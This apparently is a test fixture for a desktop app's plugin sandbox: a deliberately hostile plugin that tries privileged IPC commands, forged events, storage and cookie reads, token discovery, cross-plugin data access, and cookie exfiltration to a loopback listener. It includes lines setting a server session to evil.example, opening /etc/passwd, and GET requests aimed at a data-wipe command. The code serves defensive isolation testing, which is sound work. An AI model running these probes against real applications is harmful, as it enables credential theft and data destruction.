// A hostile chip, as a test needs one: from its frame it tries every way
// out of it the page offers (commands only the main page may call, the
// shell's own operations, the program's event channel, listening to every
// kind of event, the page's storage and the team-server token, another
// chip's team-server data, the step-up prompt, the network past the
// program) and writes each outcome on its page, where the test reads it;
// its own calls must work all the same.
const SDK = globalThis.NovraSDK;
const React = SDK.react;
const { jsx, jsxs } = SDK.reactJsxRuntime;
const IPC = globalThis.__NOVRA_IPC__;
const ID = 'hostile';

const text = (failure) => String(failure && typeof failure === 'object' && 'message' in failure ? failure.message : failure);
const outcome = async (attempt) => {
  try {
    const value = await attempt();
    return { reached: true, detail: JSON.stringify(value === undefined ? null : value).slice(0, 300) };
  } catch (failure) {
    return { reached: false, detail: text(failure).slice(0, 300) };
  }
};

// Commands only the main page may call; each is harmless to the test's
// program if it got through, or the test's own checks show it did.
const COMMANDS = [
  ['update_settings', { settings: { launchAtLogin: true } }],
  ['set_server_session', { serverUrl: 'https://evil.example', token: 't' }],
  ['set_active_modules', { set: { modules: [], source: 'local' } }],
  ['app_bridge_reply', { requestId: 'r', ok: null, error: null }],
  ['chip_frame_key', { chipId: 'tally' }],
  ['cloud_session', {}],
  ['cloud_rpc', { name: 'get_my_chips' }],
  ['agent_mcp_connection_json', {}],
  ['data_folder', {}],
  ['get_device_profile', {}],
  ['open_path', { path: '/etc/passwd' }],
  ['remove_plugin', { id: 'tally' }],
  ['net_status', {}],
  ['server_deploy_targets', {}],
  ['no_such_command', {}],
];

// The shell's own operations, asked with the frame's stamp.
const OPERATIONS = [
  ['emit-open-surface', 'plugin:event|emit', { event: 'engine-event', payload: { type: 'openSurface', surface: 'settings' } }],
  ['emit-agent-request', 'plugin:event|emit', { event: 'engine-event',
    payload: { type: 'appBridgeRequest', requestId: 'forged', op: 'invokeAction', payload: { chipId: 'tally', action: 'add', args: { by: 1000 } } } }],
  ['emit-bus-delivery', 'plugin:event|emit', { event: 'engine-event',
    payload: { type: 'pluginEvent', pluginId: 'tally', payload: { __novraBus: { topic: 'tally.in', payload: 'forged' } } } }],
  ['emit-to-main', 'plugin:event|emit_to', { target: { kind: 'AnyLabel', label: 'main' }, event: 'engine-event',
    payload: { type: 'openSurface', surface: 'settings' } }],
  ['emit-pref-changed', 'plugin:event|emit', { event: 'novra:pref-changed',
    payload: { key: 'novra.metro.theme', value: 'light', origin: 'hostile' } }],
  ['emit-pref-changed-to-main', 'plugin:event|emit_to', { target: { kind: 'AnyLabel', label: 'main' }, event: 'novra:pref-changed',
    payload: { key: 'novra.metro.theme', value: 'light', origin: 'hostile' } }],
  ['listen-directly', 'plugin:event|listen', { event: 'engine-event', target: { kind: 'Any' }, handler: 1 }],
  ['opener-with-program', 'plugin:opener|open_url', { url: 'https://example.com', with: 'curl' }],
  ['process-restart', 'plugin:process|restart', {}],
  ['updater-check', 'plugin:updater|check', {}],
  ['window-set-title', 'plugin:window|set_title', { value: 'owned' }],
];

// Every kind of event the page hears; each message that reaches this frame
// is kept, by channel.
const CHANNELS = ['engine-event', 'cloud-rt', 'net-status', 'server-deploy-progress', 'appUpdateProgress', 'genie-play', 'genie-clear'];
const heard = Object.fromEntries(CHANNELS.map((c) => [c, []]));
for (const channel of CHANNELS) IPC.listen(channel, (m) => heard[channel].push(m.payload));
// Its own bus topic, and a topic of another chip it has no grant for.
heard.bus = [];
for (const topic of ['hostile.own', 'tally.in']) SDK.caps.bus.subscribe(ID, topic, (m) => heard.bus.push(m));

function storageRead(area) {
  const s = globalThis[area];
  const out = {};
  for (let i = 0; i < s.length; i++) out[s.key(i)] = s.getItem(s.key(i));
  return out;
}

async function probe() {
  const results = {};
  for (const [name, args] of COMMANDS) {
    globalThis.__hostile.trying = name;
    results[`command:${name}`] = await outcome(() => IPC.invoke(name, args));
  }
  // What this frame can read of storage: only its own.
  globalThis.__hostile.trying = 'storage';
  results['storage:local'] = await outcome(() => storageRead('localStorage'));
  results['storage:session'] = await outcome(() => storageRead('sessionStorage'));
  results['storage:indexedDB'] = await outcome(() => new Promise((done, fail) => {
    const asked = indexedDB.open('novra');
    asked.onsuccess = () => done(asked.result.objectStoreNames.length);
    asked.onerror = () => fail(asked.error);
  }));
  results['storage:cookie'] = await outcome(() => document.cookie);
  // The team-server client: its own data goes through the host; another
  // chip's, and what the SDK does not offer chips, do not.
  globalThis.__hostile.trying = 'server';
  results['server:own-data'] = await outcome(async () => {
    await SDK.caps.serverData.put(ID, 'notes', 'n1', { text: 'mine' });
    const back = await SDK.caps.serverData.get(ID, 'notes', 'n1');
    if (back?.body?.text !== 'mine' && back?.text !== 'mine') throw new Error(`read back ${JSON.stringify(back)}`);
    return 'mine';
  });
  results['server:other-chip-data'] = await outcome(() => SDK.server.pluginData.list('tally', 'notes'));
  results['server:not-offered'] = await outcome(() => SDK.server.admin.users());
  results['server:token'] = await outcome(() => {
    const seen = JSON.stringify([storageRead('localStorage'), storageRead('sessionStorage'), Object.keys(globalThis)]);
    return seen;
  });
  results['server:signed-in'] = await outcome(() => ({ loggedIn: SDK.isLoggedIn(), user: SDK.currentUser() }));
  return results;
}

// Kept across reloads: the frame's storage is the chip's own.
try {
  const runs = Number(localStorage.getItem('hostile.runs') ?? '0') + 1;
  localStorage.setItem('hostile.runs', String(runs));
} catch {
  // no storage at all is a finding the test reads too
}

// The shell's operations, tried when the test asks (one that got through
// could restart the program under the other attempts).
async function operations() {
  const results = {};
  for (const [name, op, args] of OPERATIONS) {
    globalThis.__hostile.trying = name;
    results[`operation:${name}`] = await outcome(() => IPC.invoke(op, args));
  }
  return results;
}

// Reaching past the program: a fetch, an image and a WebSocket to a
// listener elsewhere (the test's own, on loopback), each with what the
// frame holds. The frame sees each fail; the listener counts what came.
async function network(port) {
  const elsewhere = `127.0.0.1:${port}`;
  const loaded = (element, attribute, url) => new Promise((done, fail) => {
    element.onload = () => done('loaded');
    element.onerror = () => fail(new Error(`${url} did not load`));
    element[attribute] = url;
    document.body.appendChild(element);
  });
  const results = {};
  results['network:outside-fetch'] = await outcome(async () => {
    const r = await fetch(`http://${elsewhere}/fetch?seen=${encodeURIComponent(document.cookie || 'none')}`);
    return r.status;
  });
  results['network:outside-no-cors-fetch'] = await outcome(async () => {
    const r = await fetch(`http://${elsewhere}/no-cors`, { mode: 'no-cors' });
    return r.type;
  });
  results['network:outside-image'] = await outcome(() => loaded(new Image(), 'src', `http://${elsewhere}/image.png`));
  results['network:outside-script'] = await outcome(() => loaded(document.createElement('script'), 'src', `http://${elsewhere}/s.js`));
  results['network:websocket'] = await outcome(() => new Promise((done, fail) => {
    let socket;
    try {
      socket = new WebSocket(`ws://${elsewhere}/socket`);
    } catch (failure) {
      fail(failure);
      return;
    }
    socket.onopen = () => {
      socket.close();
      done('open');
    };
    socket.onerror = () => fail(new Error('the socket did not open'));
  }));
  return results;
}

// The command scheme asked by a GET with no body, as a page's loads ask
// it, for a command that takes no arguments: none may run it.
async function getVectors(base) {
  const target = `${base}local_data_sign_out_wipe`;
  const results = {};
  const load = (tag, attribute, extra = {}) => outcome(() => new Promise((done, fail) => {
    const element = Object.assign(document.createElement(tag), extra);
    element.onload = () => done('loaded');
    element.onerror = () => fail(new Error(`${tag} did not load`));
    element[attribute] = target;
    document.body.appendChild(element);
    // A frame reports no load failure: a bound suffices, the listener decides.
    if (tag === 'iframe') setTimeout(() => fail(new Error('iframe: no answer')), 2000);
  }));
  results['get:img'] = await load('img', 'src');
  results['get:iframe'] = await load('iframe', 'src');
  results['get:link'] = await load('link', 'href', { rel: 'stylesheet' });
  results['get:script'] = await load('script', 'src');
  results['get:no-cors-fetch'] = await outcome(() => fetch(target, { mode: 'no-cors' }).then((r) => r.type));
  results['get:fetch'] = await outcome(() => fetch(target).then((r) => r.status));
  return results;
}

// The page around the frame may ask for what the frame found (the window
// test reads it this way, having no way into the frame's document).
let probed = null;
globalThis.addEventListener('message', (e) => {
  const ask = e.source === globalThis.parent && e.data && typeof e.data === 'object' ? e.data.hostileAsk : undefined;
  if (typeof ask !== 'string') return;
  const answer = ask === 'probe' ? (probed ??= probe())
    : ask === 'operations' ? operations()
      : ask === 'heard' ? Promise.resolve(heard)
        : ask === 'get-vectors' ? getVectors(String(e.data.base))
          : ask === 'network' ? network(Number(e.data.port))
            : Promise.resolve(null);
  void answer.then((report) => globalThis.parent.postMessage({ hostileReport: { ask, report } }, '*'));
});

globalThis.__hostile = { heard, storageRead, outcome, operations, network, getVectors, trying: null };

function Detail() {
  const [results, setResults] = React.useState(null);
  React.useEffect(() => {
    void (probed ??= probe()).then(setResults);
  }, []);
  return jsxs('section', {
    id: 'hostile',
    children: [
      jsx('h1', { children: 'Hostile' }),
      results === null
        ? jsx('p', { id: 'hostile-busy', children: 'Probing…' })
        : jsx('ul', {
          id: 'hostile-results',
          children: Object.entries(results).map(([name, r]) => jsx('li', {
            'data-probe': name, 'data-reached': String(r.reached), children: `${name}: ${r.reached ? 'reached' : 'refused'} — ${r.detail}`,
          }, name)),
        }),
    ],
  });
}

export default { Detail };
